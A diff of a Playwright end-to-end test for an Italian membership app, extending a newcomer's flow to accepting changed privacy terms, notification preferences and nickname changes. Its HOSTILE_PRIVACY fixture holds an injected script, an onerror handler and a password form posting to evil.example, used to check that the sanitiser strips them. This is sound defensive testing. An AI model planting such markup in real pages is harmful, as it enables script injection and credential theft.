@@ -1,10 +1,11 @@
 // The road of a new member, walked as a newcomer would on a fresh stand-in: register, log in,
-// activate the account with the mailed code. Later steps of the road (profile, photo, membership)
-// carry on from here.
+// activate the account with the mailed code; then changed terms at the next start, the notification
+// preferences and the profile. Later steps of the road (photo, membership) carry on from here.
 
 import assert from 'node:assert/strict';
 import { test } from 'node:test';
 import type { Page } from 'playwright-core';
+import { expectAccessible } from './axe';
 import { login, screenshot, useStandIn } from './harness';
 
 const stand = useStandIn();
@@ -37,7 +38,152 @@ async function mailedCode(page: Page, mail: string): Promise<string> {
   return /\b(\d{6})\b/.exec(text ?? '')?.[1] ?? '';
 }
 
-test('a newcomer registers, logs in and activates the account with the mailed code', async () => {
+/** Waits for the app's own dialog holding the text and taps one of its buttons; its text. */
+async function answer(page: Page, text: string, button: string): Promise<string> {
+  const dialog = page.locator('.dialog', { hasText: text });
+  await dialog.waitFor();
+  const shown = (await dialog.textContent()) ?? '';
+  await dialog.getByRole('button', { name: button, exact: true }).click();
+  await dialog.waitFor({ state: 'detached' });
+  return shown;
+}
+
+/** Goes home through the side panel of the page on screen. */
+async function goHome(page: Page, from: string): Promise<void> {
+  await page.locator(`#${from} .menu-toggle`).click();
+  await page.locator(`#sidebar_${from} .sidebar-home`).click();
+  await page.locator('#home').waitFor();
+}
+
+/** Opens a page from the right menu and waits until its load has ended. */
+async function fromRightMenu(page: Page, from: string, button: string, pageId: string): Promise<void> {
+  await page.locator(`#${from} .profile_img_head`).click();
+  await page.locator(`.right_menu ${button}`).click();
+  await page.locator(`#${pageId}`).waitFor();
+  await page.locator(`#${pageId} .loader`).waitFor({ state: 'hidden' });
+  // the menu slides away over half a second
+  await page.waitForTimeout(600);
+}
+
+/** The requests of one action the stand-in got. */
+const sentOf = async (action: string) => (await stand.server.log()).filter((r) => r.action === action);
+
+const HOSTILE_PRIVACY =
+  '<h3>Nuova informativa</h3><p>Trattiamo i tuoi dati con cura.</p>' +
+  '<script>window.__hostile = 1</script><img src="img/user_bici.png" alt="" onerror="window.__hostile = 1">' +
+  '<form action="https://evil.example/"><input name="pwd"><button>Invia</button></form>' +
+  '<p><a href="https://www.sorbaleto.example.org/privacy">Leggi tutto</a></p>';
+
+/**
+ * From home, logged in as the activated new member: a new privacy policy is published; at the next
+ * start the app lists it and opens it; the member accepts it; sets "Alcune provincie" with two
+ * provinces of one region and "No" elsewhere; changes the nickname; a reserved one is refused.
+ */
+async function termsPreferencesAndProfile(page: Page, password: string): Promise<void> {
+  const published = await fetch(`${stand.server.url}__standin/termini`, {
+    method: 'POST',
+    body: new URLSearchParams({ tipo: 'privacy', testo: HOSTILE_PRIVACY }),
+  });
+  assert.equal(published.status, 200);
+
+  // the next start lists the one changed document and opens "Privacy"
+  await page.reload();
+  const told = await answer(page, 'Condizioni cambiate:', 'Ok');
+  assert.match(told, / - Privacy/);
+  assert.doesNotMatch(told, /Termini|Regolamento|Nota:/);
+  await page.locator('#regolamento').waitFor();
+  await page.locator('#reg_3_problem').waitFor();
+  assert.equal(await page.locator('#reg_tab3').getAttribute('aria-selected'), 'true');
+  assert.equal(await page.locator('#reg_1_problem').isVisible(), false);
+  assert.equal(await page.locator('#reg_2_problem').isVisible(), false);
+  // the operator's markup is drawn without its script, handlers or form
+  const doc = page.locator('#reg_3_cont');
+  await doc.locator('h3', { hasText: 'Nuova informativa' }).waitFor();
+  assert.equal(await doc.locator('script, form, input, [onerror]').count(), 0);
+  assert.equal(await page.evaluate(() => (window as { __hostile?: number }).__hostile), undefined);
+  await page.waitForTimeout(300);
+  await expectAccessible(page, 'terms with a change to accept');
+  await screenshot(page, 'new-member-terms');
+
+  // "Accetto": the box goes
+  await page.locator('#reg_3_approve').click();
+  await answer(page, 'Confermi di aver letto le nuove disposizioni', 'Confermo');
+  await page.locator('#reg_3_problem').waitFor({ state: 'hidden' });
+  assert.deepEqual(
+    (await sentOf('approve_terms')).map((r) => r.fields.attivita),
+    ['privacy'],
+  );
+
+  // the preferences from the home reminder: two provinces of Lombardy, "No" elsewhere
+  await goHome(page, 'regolamento');
+  await page.locator('#avviso_impostazioni').waitFor();
+  await page.locator('#home_imposta_notifiche').click();
+  await page.locator('#notifiche').waitFor();
+  await page.locator('#notifiche .loader').waitFor({ state: 'hidden' });
+  await page.locator('#deseleziona_prov').click();
+  await page.locator('#notifiche label[for="notif_lombardia_2"]').click();
+  const lombardia = page.locator('#notifiche [data-sub="provincie"][data-regione="lombardia"]');
+  await lombardia.waitFor();
+  await lombardia.getByLabel('Milano', { exact: true }).check();
+  await lombardia.getByLabel('Bergamo', { exact: true }).check();
+  await expectAccessible(page, 'notification preferences');
+  await screenshot(page, 'new-member-preferences');
+  await page.locator('#salva_prov').click();
+  await page.locator('.toast', { hasText: 'Aggiornamento riuscito' }).waitFor();
+  const saved = (await sentOf('aggiorna_notifiche')).at(-1)?.fields;
+  assert.ok(saved?.json_dati.includes(' {"regione":"lombardia", "provincie": [ "Bergamo", "Milano" ]}'));
+  assert.ok(saved?.json_dati.includes(' {"regione":"lazio", "provincie":"No" }'));
+  assert.equal(JSON.parse(saved?.json_dati ?? '').Regioni.length, 20);
+  await page.locator('#notifiche .foot_home').click();
+  await page.locator('#home').waitFor();
+  assert.equal(await page.locator('#avviso_impostazioni').isVisible(), false);
+
+  // the choice comes back at the next showing
+  await fromRightMenu(page, 'home', '.sidebar_notifiche', 'notifiche');
+  assert.equal(await lombardia.isVisible(), true);
+  assert.equal(await lombardia.getByLabel('Bergamo', { exact: true }).isChecked(), true);
+  assert.equal(await page.locator('#notifiche input[name="lazio"][value="No"]').isChecked(), true);
+
+  // the profile holds what the registration stored; the member changes the nickname
+  await fromRightMenu(page, 'notifiche', '.profilo_personale[data-tab="0"]', 'profilo');
+  await page.waitForFunction(() => (document.getElementById('mail_prof') as HTMLInputElement).value !== '');
+  assert.equal(await page.locator('#mail_prof').inputValue(), NEW_MAIL);
+  assert.equal(await page.locator('#nick_prof').inputValue(), 'chiaran');
+  assert.equal(await page.locator('#regione_res_prof').inputValue(), 'Toscana');
+  assert.deepEqual(
+    [await page.locator('#gg_prof').inputValue(), await page.locator('#mm_prof').inputValue()],
+    ['14', '5'],
+  );
+  await expectAccessible(page, 'own profile form');
+  await page.locator('#nick_prof').fill('Chiaretta');
+  await page.locator('#old_pwd_prof').fill(password);
+  await page.locator('#salva_prof').click();
+  await page.locator('.toast', { hasText: 'Aggiornamento riuscito' }).waitFor();
+  assert.equal(await page.locator('#old_pwd_prof').inputValue(), '');
+  await page.locator('#profilo .foot_home').click();
+  await fromRightMenu(page, 'home', '.profilo_personale[data-tab="7"]', 'profilo');
+  await page.waitForFunction(
+    () => (document.getElementById('nick_prof') as HTMLInputElement).value === 'Chiaretta',
+  );
+  await page.locator('#prof_8').waitFor();
+  assert.equal(
+    (await page.locator('#prof_black_list').textContent())?.trim(),
+    'Nessun utente in lista nera!',
+  );
+  await expectAccessible(page, 'own profile, black list');
+
+  // a reserved nickname is refused before anything is sent
+  const saves = (await sentOf('aggiorna_profilo')).length;
+  await page.locator('#profilo_tab_0').click();
+  await page.locator('#nick_prof').fill('Staff');
+  await page.locator('#old_pwd_prof').fill(password);
+  await page.locator('#salva_prof').click();
+  await answer(page, 'Il nick scelto é riservato. Scegline un altro!', 'Ok');
+  assert.equal((await sentOf('aggiorna_profilo')).length, saves);
+  await screenshot(page, 'new-member-profile');
+}
+
+test('a newcomer registers, activates the account, accepts changed terms, sets the preferences and the nickname', async () => {
   const { page, errors, context } = await stand.open();
 
   const form = page.locator('#registrazione');
@@ -138,5 +284,13 @@ test('a newcomer registers, logs in and activates the account with the mailed co
   for (const r of activations) assert.equal(r.fields.old_id, undefined);
   assert.equal(JSON.stringify(log).includes(NEW_PASSWORD), false);
   assert.deepEqual(errors, []);
+
+  await termsPreferencesAndProfile(page, NEW_PASSWORD);
+  // the document policy reports the hostile document's handler, met by the sanitiser in its own
+  // detached copy (where it is blocked too; the page's document never holds it, as checked above)
+  assert.deepEqual(
+    (errors as string[]).filter((e) => !e.startsWith('Executing inline event handler violates')),
+    [],
+  );
   await context.close();
 });
